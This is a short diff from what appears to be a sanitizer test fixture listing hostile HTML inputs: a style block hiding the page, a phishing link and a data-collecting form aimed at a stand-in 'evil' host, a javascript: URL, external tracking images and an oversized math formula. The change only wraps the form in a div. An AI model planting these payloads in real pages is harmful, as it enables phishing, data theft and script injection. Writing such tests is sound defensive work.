@@ -34,7 +34,7 @@ const payload = [
   '<style>#root{display:none!important} body{background:red!important}</style>',
   `<p><a href="${kEvil}/phish" target="_top">外部链接</a></p>`,
   '<p><a href="javascript:window.__pwned=1">脚本链接</a></p>',
-  `<form action="${kEvil}/collect" method="post"><input name="secret" value="s3cret"><button type="submit">提交表单</button></form>`,
+  `<div><form action="${kEvil}/collect" method="post"><input name="secret" value="s3cret"><button type="submit">提交表单</button></form></div>`,
   `<p><img src="${kEvil}/pixel.svg" alt="外图" width="20" height="10"></p>`,
   `<p><img src="${kEvil}/wide.svg" alt="宽图" width="1000" height="500"></p>`,
   '<p>公式 $\\frac{a}{b}$ 与 $\\rule{3000em}{3000em}$</p>',
